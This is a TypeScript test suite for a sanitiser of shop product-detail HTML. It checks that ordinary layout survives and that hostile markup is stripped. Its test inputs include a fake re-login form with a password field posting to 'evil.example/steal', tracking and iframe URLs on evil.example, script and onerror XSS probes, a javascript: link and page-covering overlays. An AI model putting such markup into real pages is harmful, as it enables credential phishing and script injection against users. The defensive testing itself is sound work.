/*
 * Holds sanitizeGoodsHtml to two opposite demands: the layout of ordinary details must survive,
 * and whatever takes input, covers the page or outgrows it must go. Real samples are collected
 * from the server's fixture and service source on disk, so the tests depend on those files as well
 * as on a DOM. The other cases are small snippets, most of them parsed after sanitising and then
 * compared by attribute, selector or text.
 */
import { readFileSync } from 'node:fs';
import path from 'node:path';
import { describe, expect, it } from 'vitest';
import { sanitizeGoodsHtml } from './goodsHtmlSanitizer';

/**
 * The explicit body tag matters: without it the parser would move a leading style or script
 * element into the head, where a search of the returned body would miss it. A document made by
 * DOMParser runs no scripts.
 */
const parse = (html: string) => new DOMParser().parseFromString(`<body>${html}</body>`, 'text/html').body;

/** Every goods detail the stand-in seeds. */
function seededDetails(): string[] {
  // The path climbs three folders from this one to the project root, so moving the test means
  // changing it here and for the service below.
  const shop = readFileSync(path.resolve(__dirname, '../../../server/fixtures/shop/shop.json'), 'utf8');
  const found: string[] = [];
  // Visits arrays and objects at any depth, so the fixture may nest its goods freely; null and
  // plain values end the descent.
  const walk = (v: unknown) => {
    if (Array.isArray(v)) v.forEach(walk);
    else if (v !== null && typeof v === 'object')
      for (const [k, e] of Object.entries(v)) {
        // Only a text under this key is a sample; a "details" holding an object or array is walked
        // like any other value.
        if (k === 'details' && typeof e === 'string') found.push(e);
        else walk(e);
      }
  };
  walk(JSON.parse(shop));
  const service = readFileSync(path.resolve(__dirname, '../../../server/services/shop.ts'), 'utf8');
  // The service is scanned as source text, not imported. Only single-quoted literals written
  // exactly in this spelling are found, and each ends at the next single quote.
  for (const m of service.matchAll(/details: '([^']*)'/g)) found.push(m[1]!);
  return found;
}

describe('goods details sanitiser', () => {
  // The samples are gathered while the tests are being defined, so an unreadable file fails the
  // suite, not one row. Each text is wrapped in an array of its own to be passed as the single
  // argument.
  it.each(seededDetails().map((d) => [d]))('a seeded detail renders as before: %s', (html) => {
    // Strict string equality means a seeded style must already be spelled as cleanGoodsStyle
    // writes it, with "name: value" parts joined by "; " and no trailing semicolon.
    expect(sanitizeGoodsHtml(html)).toBe(html);
  });

  it.each([
    ['headings and formats', '<h2>Pack</h2><p><strong>500</strong> <em>gold</em>, <u>now</u> <s>was</s> <sub>1</sub><sup>2</sup></p>'],
    ['lists', '<ul><li>a</li><li>b</li></ul><ol start="2"><li>c</li></ol>'],
    ['a table with its layout', '<table border="1" cellpadding="4"><caption>Rates</caption><thead><tr><th colspan="2">Tier</th></tr></thead><tbody><tr><td style="text-align: center; color: #e60000">1</td><td rowspan="2" width="50%">10%</td></tr></tbody></table>'],
    ['a picture', '<p><img src="https://cdn.ravelund.com/goods/1.png" alt="chest" width="300" height="200"></p>'],
    ['a sized, bordered box', '<div style="padding: 10px; border: 1px solid #ccc; border-radius: 4px; max-width: 100%; background-color: rgb(250, 250, 250)">x</div>'],
  ])('keeps %s', (_label, html) => {
    // Parsing both sides gives them one serialised form, so only a lost or altered tag, attribute
    // or text shows. Style values are still compared letter by letter.
    expect(parse(sanitizeGoodsHtml(html)).innerHTML).toBe(parse(html).innerHTML);
  });

  // a box pulled over what lies before it, or grown past the page, loses that declaration and keeps the rest
  it.each<[string, string, string]>([
    ['a negative top margin', 'margin-top: -2000px; color: #e60000', 'color: #e60000'],
    ['a negative margin among others', 'margin: 0 -40px; padding: 4px', 'padding: 4px'],
    ['a width past any page', 'width: 5000px; text-align: center', 'text-align: center'],
    ['a font past any page', 'font-size: 10000px; font-weight: bold', 'font-weight: bold'],
    ['a font of em past any page', 'font-size: 500em', ''],
    ['a text pushed off the page', 'text-indent: -9999px; color: red', 'color: red'],
    ['a border thicker than a box', 'border: 900px solid #ccc', ''],
    ['sizes the details use', 'width: 100%; max-width: 750px; font-size: 14px; line-height: 1.6; margin: 0 auto; padding: 8px 12px; text-indent: 2em; border: 1px solid rgb(200, 200, 200)', 'width: 100%; max-width: 750px; font-size: 14px; line-height: 1.6; margin: 0 auto; padding: 8px 12px; text-indent: 2em; border: 1px solid rgb(200, 200, 200)'],
  ])('bounds the lengths of its styles: %s', (_label, style, kept) => {
    // One bad word drops its whole declaration: in "0 -40px" the 0 passes, but the sign fails the
    // second word and the margin goes. Units are converted first, so 500em is 8000 pixels against
    // a font bound of 64, while an indent of 2em is 32 against 200. The numbers inside rgb(200,
    // 200, 200) are taken out before the border's lengths are checked.
    const div = parse(sanitizeGoodsHtml(`<div style="${style}">x</div>`)).querySelector('div')!;
    // When no declaration is left the attribute itself is removed, so an empty expectation stands
    // for a missing style.
    expect(div.getAttribute('style') ?? '').toBe(kept);
  });

  it.each([
    ['a picture wider than any page', '<img src="https://cdn.ravelund.com/a.png" width="5000" height="-20">', null, null],
    ['a picture of its own size', '<img src="https://cdn.ravelund.com/a.png" width="750" height="50%">', '750', '50%'],
  ])('bounds the size attributes: %s', (_label, html, width, height) => {
    const img = parse(sanitizeGoodsHtml(html)).querySelector('img')!;
    // The picture stays and only the failing attribute goes, read here as null. 5000 exceeds the
    // 1200 pixels of BOX and "-20" has a sign, whereas 750 and 50% lie within 1200 pixels and 100
    // percent.
    expect([img.getAttribute('width'), img.getAttribute('height')]).toEqual([width, height]);
  });

  // what a hostile shop page might hold, and what must be gone from it
  it.each([
    ['a form with a password field', '<form action="https://evil.example/steal"><p>Log in again</p><input type="password" name="p"><button>OK</button></form>', 'form, input, button', 'Log in again'],
    ['a select and a text area', '<select><option>1</option></select><textarea>x</textarea><p>kept</p>', 'select, option, textarea', 'kept'],
    ['a page-wide style', '<style>body { display: none } .ion-page { opacity: 0 }</style><p>kept</p>', 'style', 'kept'],
    ['an open dialog', '<dialog open><p>Your account is locked</p></dialog><p>kept</p>', 'dialog', 'kept'],
    ['a popover', '<div popover="manual" id="x">Win!</div>', '[popover], [id]', 'Win!'],
    ['a fixed box over the page', '<div style="position: fixed; inset: 0; z-index: 99999; background: red">cover</div>', '[style*="position"], [style*="inset"], [style*="z-index"]', 'cover'],
    ['an absolute box with offsets', '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh">cover</div>', '[style]', 'cover'],
    ['styles that load or compute', '<p style="background-image: url(https://evil.example/t.gif); color: expression(alert(1)); width: calc(100vw)">x</p>', '[style]', 'x'],
    ['classes of the app', '<div class="ion-page rvl-overlay">x</div>', '[class]', 'x'],
    ['scripts and handlers', '<img src="https://cdn.ravelund.com/a.png" onerror="alert(1)"><script>alert(2)</script><a href="javascript:alert(3)">y</a>', 'script, [onerror], [href]', 'y'],
    ['pictures that are not web addresses', '<img src="file:///data/secret.png"><img src="data:image/png;base64,AAAA"><img src="blob:https://a/1">', 'img[src]', ''],
    ['frames and objects', '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x"><svg><circle r="1"/></svg>', 'iframe, object, embed, svg', ''],
  ])('drops %s', (_label, html, gone, text) => {
    const body = parse(sanitizeGoodsHtml(html));
    // Where a permitted element remains, the selector names only the attribute: a picture with a
    // file: address keeps its img but must have no src.
    expect(body.querySelectorAll(gone)).toHaveLength(0);
    // The exact text tells the two kinds of removal apart. A form is merely unwrapped, so "Log in
    // again" stays, while a button goes with its content, so "OK" must not appear.
    expect(body.textContent?.trim()).toBe(text);
  });
});
